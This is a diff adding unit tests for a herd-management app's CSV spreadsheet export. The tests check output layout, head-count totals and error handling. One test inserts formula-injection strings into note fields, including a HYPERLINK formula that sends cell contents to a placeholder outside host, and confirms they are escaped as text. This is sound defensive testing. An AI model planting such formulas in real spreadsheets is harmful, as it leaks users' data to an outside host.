@@ -1,0 +1,234 @@
+import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
+import Papa from 'papaparse';
+import { LocalDateTime } from '../models/local_date_time';
+import { CategorieTransaction, Transaction, TypeTransaction } from '../models/transaction';
+import { Troupeau } from '../models/troupeau';
+import { FakeDevice } from '../platform/device/device.fake';
+import { setFilesForTesting } from '../platform/files';
+import { FakeFiles } from '../platform/files/files.fake';
+import { setPermissionsForTesting } from '../platform/permissions';
+import { FakePermissions } from '../platform/permissions/permissions.fake';
+import { setShareForTesting } from '../platform/share';
+import { FakeShare } from '../platform/share/share.fake';
+import type { DatabaseHelper } from './database_helper';
+import { createTestDatabase } from './database_helper.testing';
+import { ExportImportService } from './export_import_service';
+import { FAILURE_TEXTS, SPREADSHEET_TEXTS } from './export_import_texts';
+import { REASON_TEXTS } from './failure';
+import { BOM, herdStatementCsv, SPREADSHEET_HEADERS, textCell } from './spreadsheet';
+import { ScriptedScreen } from './screen_ui.testing';
+import type { HerdStatement } from './statement';
+
+const DOWNLOAD = '/storage/emulated/0/Download';
+const AT_0907 = new Date(2025, 2, 5, 9, 7, 12);
+const PATH = `${DOWNLOAD}/pradelto_tableur_2025-03-05_09-07.csv`;
+
+let files: FakeFiles;
+let share: FakeShare;
+let permissions: FakePermissions;
+let db: DatabaseHelper;
+let screen: ScriptedScreen;
+let service: ExportImportService;
+
+beforeEach(() => {
+  files = new FakeFiles({
+    documents: '/data/documents',
+    external: '/storage/emulated/0/Android/data/app/files',
+    nowMs: AT_0907.getTime(),
+  }).addFolder(DOWNLOAD);
+  setFilesForTesting(files);
+  permissions = new FakePermissions({ photos: 'granted', videos: 'granted', audio: 'granted' });
+  setPermissionsForTesting(permissions);
+  share = new FakeShare();
+  setShareForTesting(share);
+  ({ helper: db } = createTestDatabase());
+  screen = new ScriptedScreen();
+  service = new ExportImportService({ database: db, device: new FakeDevice(33), now: () => AT_0907 });
+  vi.spyOn(console, 'debug').mockImplementation(() => {});
+});
+
+afterEach(() => {
+  setPermissionsForTesting(null);
+  setShareForTesting(null);
+  vi.restoreAllMocks();
+});
+
+async function addHerd(numero: string, nomBerger: string, localisation: string, count: bigint): Promise<bigint> {
+  return db.insertTroupeau(
+    new Troupeau({
+      numero,
+      nomBerger,
+      localisation,
+      effectifInitial: count,
+      effectifActuel: count,
+      dateCreation: LocalDateTime.of(2024, 5, 1, 8, 30),
+    }),
+  );
+}
+
+async function addMovement(
+  troupeauId: bigint,
+  type: TypeTransaction,
+  categorie: CategorieTransaction,
+  quantite: bigint,
+  date: LocalDateTime,
+  notes: string | null = null,
+) {
+  await db.insertTransaction(new Transaction({ troupeauId, type, categorie, quantite, date, notes }));
+}
+
+/** The file's text as stored, its byte-order mark kept. */
+const written = (path: string) => new TextDecoder('utf-8', { ignoreBOM: true }).decode(files.fileBytes(path)!);
+
+/** The exported file read back by the same library, without its byte-order mark. */
+function readBack(text: string): string[][] {
+  expect(text.startsWith(BOM)).toBe(true);
+  const parsed = Papa.parse<string[]>(text.slice(BOM.length), { delimiter: ';', newline: '\r\n', skipEmptyLines: true });
+  expect(parsed.errors).toEqual([]);
+  return parsed.data;
+}
+
+describe('the whole-book spreadsheet', () => {
+  it('is written beside the JSON exports, offered to the share sheet and reads back as the book', async () => {
+    const a = await addHerd('T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', 40n);
+    const b = await addHerd('B-2', 'Omar', 'Oued Zem', 5n);
+    await addMovement(a, TypeTransaction.sortie, CategorieTransaction.vente, 3n, LocalDateTime.of(2024, 7, 2, 10, 5), 'vendu au "souk"');
+    await addMovement(a, TypeTransaction.entree, CategorieTransaction.naissance, 7n, LocalDateTime.of(2024, 6, 1, 6, 0));
+    await addMovement(b, TypeTransaction.zakat, CategorieTransaction.zakat, 1n, LocalDateTime.of(2024, 8, 9, 23, 59));
+
+    const path = await service.exportSpreadsheet(screen);
+
+    expect(path).toBe(PATH);
+    expect(files.filePaths().filter((p) => p.startsWith(DOWNLOAD))).toEqual([PATH]);
+    expect(screen.messages).toEqual([{ text: `Tableur exporté avec succès dans: ${PATH}`, tone: 'success' }]);
+    expect(share.requests).toEqual([{ paths: [PATH], ...SPREADSHEET_TEXTS.share }]);
+    const text = written(PATH);
+    expect(text.startsWith(`${BOM}Troupeau;Berger;Localisation;Date;Type;Catégorie;Quantité;Effet;Notes\r\n`)).toBe(true);
+    expect(text.replace(/\r\n/g, '')).not.toMatch(/[\r\n]/);
+    expect(readBack(text)).toEqual([
+      [...SPREADSHEET_HEADERS],
+      ['T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', '01/05/2024 08:30', 'Création', '', '40', '40', ''],
+      ['T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', '01/06/2024 06:00', 'Entrée', 'Naissance', '7', '7', ''],
+      ['T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', '02/07/2024 10:05', 'Sortie', 'Vente', '3', '-3', 'vendu au "souk"'],
+      ['B-2', 'Omar', 'Oued Zem', '01/05/2024 08:30', 'Création', '', '5', '5', ''],
+      ['B-2', 'Omar', 'Oued Zem', '09/08/2024 23:59', 'Zakat', 'Zakat', '1', '-1', ''],
+    ]);
+  });
+
+  it('summing the effect column per herd gives the head count', async () => {
+    const a = await addHerd('A', 'x', 'y', 10n);
+    const b = await addHerd('B', 'x', 'y', 0n);
+    const kinds = [
+      [TypeTransaction.entree, CategorieTransaction.achat],
+      [TypeTransaction.sortie, CategorieTransaction.perte],
+      [TypeTransaction.zakat, CategorieTransaction.zakat],
+    ] as const;
+    for (let i = 0; i < 30; i++) {
+      const [type, categorie] = kinds[i % 3];
+      await addMovement(i % 2 ? a : b, type, categorie, BigInt(i % 3 === 0 ? 9 : 1), LocalDateTime.of(2024, 1, 1 + i));
+    }
+    await service.exportSpreadsheet(screen);
+    const sums = new Map<string, bigint>();
+    for (const row of readBack(written(PATH)).slice(1)) sums.set(row[0], (sums.get(row[0]) ?? 0n) + BigInt(row[7]));
+    const counts = new Map((await db.getTroupeaux()).map((t) => [t.numero, t.effectifActuel]));
+    expect(sums).toEqual(counts);
+  });
+
+  it('text cells that would start a formula come back as text with their apostrophe; numbers stay plain', async () => {
+    const herd = await addHerd('-12', '@berger', '+33 Oued', 4n);
+    const notes = ['=HYPERLINK("http://x.example/?q="&A1;"cliquez")', '=1+1\nsur deux lignes', '\tTab', '\rRetour', 'ok =1'];
+    for (const [i, note] of notes.entries()) {
+      await addMovement(herd, TypeTransaction.sortie, CategorieTransaction.perte, 1n, LocalDateTime.of(2024, 6, 1 + i), note);
+    }
+    await service.exportSpreadsheet(screen);
+    const rows = readBack(written(PATH)).slice(1);
+    expect(rows[0].slice(0, 3)).toEqual(["'-12", "'@berger", "'+33 Oued"]);
+    expect(rows.slice(1).map((row) => row[8])).toEqual([
+      `'=HYPERLINK("http://x.example/?q="&A1;"cliquez")`,
+      "'=1+1\nsur deux lignes",
+      "'\tTab",
+      "'\rRetour",
+      'ok =1',
+    ]);
+    expect(rows.slice(1).map((row) => row[7])).toEqual(['-1', '-1', '-1', '-1', '-1']);
+  });
+
+  it.each([
+    ['=A1', "'=A1"],
+    ['+1', "'+1"],
+    ['-1', "'-1"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tx', "'\tx"],
+    ['\rx', "'\rx"],
+    ['Sénégal', 'Sénégal'],
+    ['a=b', 'a=b'],
+    ['', ''],
+  ])('text cell %j is written %j', (text, written) => {
+    expect(textCell(text)).toBe(written);
+  });
+
+  it('refused permissions write nothing and read nothing', async () => {
+    permissions.statuses.photos = 'denied';
+    const exportAllData = vi.spyOn(db, 'exportAllData');
+    expect(await service.exportSpreadsheet(screen)).toBeNull();
+    expect(exportAllData).not.toHaveBeenCalled();
+    expect(files.filePaths().filter((p) => p.endsWith('.csv'))).toEqual([]);
+    expect(screen.messages.at(-1)).toEqual({ text: 'Permissions insuffisantes pour exporter les données', tone: 'error' });
+  });
+
+  it('a full disk ends in the spreadsheet failure reason, leaving no file, partial or temporary', async () => {
+    await addHerd('A', 'x', 'y', 1n);
+    const full = new Error('The operation failed because it would cause the application to exceed its storage quota.');
+    full.name = 'QuotaExceededError';
+    files.failOn('writeText', /\.csv\.part$/, { error: full });
+    expect(await service.exportSpreadsheet(screen)).toBeNull();
+    expect(files.filePaths().filter((p) => p.includes('.csv'))).toEqual([]);
+    expect(screen.messages).toEqual([{ text: `${FAILURE_TEXTS.spreadsheet}: ${REASON_TEXTS.storageFull}`, tone: 'error' }]);
+    expect(share.requests).toEqual([]);
+  });
+});
+
+describe('a herd statement as CSV', () => {
+  const statement: HerdStatement = {
+    opening: 10n,
+    entries: [{ categorie: CategorieTransaction.naissance, total: 4n, count: 3 }],
+    entriesTotal: 4n,
+    entriesCount: 3,
+    exits: [
+      { categorie: CategorieTransaction.vente, total: 5n, count: 2 },
+      { categorie: CategorieTransaction.perte, total: 1n, count: 1 },
+    ],
+    exitsTotal: 6n,
+    exitsCount: 3,
+    zakat: 1n,
+    zakatCount: 1,
+    closing: 7n,
+    variation: -3n,
+    stored: 7n,
+    computed: 7n,
+  };
+  const period = { first: LocalDateTime.of(2025, 1, 1), last: LocalDateTime.of(2025, 1, 31) };
+
+  it('lists opening, each line with its movements, zakat, closing and variation, figures signed', () => {
+    const text = herdStatementCsv(statement, period);
+    expect(text.startsWith(`${BOM}Rubrique;Libellé;Mouvements;Nombre\r\n`)).toBe(true);
+    expect(readBack(text).slice(1)).toEqual([
+      ['', 'Effectif au 01/01/2025', '', '10'],
+      ['', 'Entrées', '', ''],
+      ['Entrées', 'Naissance', '3', '4'],
+      ['Entrées', 'Total', '3', '4'],
+      ['', 'Sorties', '', ''],
+      ['Sorties', 'Vente', '2', '-5'],
+      ['Sorties', 'Perte', '1', '-1'],
+      ['Sorties', 'Total', '3', '-6'],
+      ['', 'Zakat', '1', '-1'],
+      ['', 'Effectif au 31/01/2025', '', '7'],
+      ['', 'Variation', '', '-3'],
+    ]);
+  });
+
+  it('has no zakat line when there was none', () => {
+    const rows = readBack(herdStatementCsv({ ...statement, zakat: 0n, zakatCount: 0 }, period));
+    expect(rows.map((row) => row[1])).not.toContain('Zakat');
+  });
+});
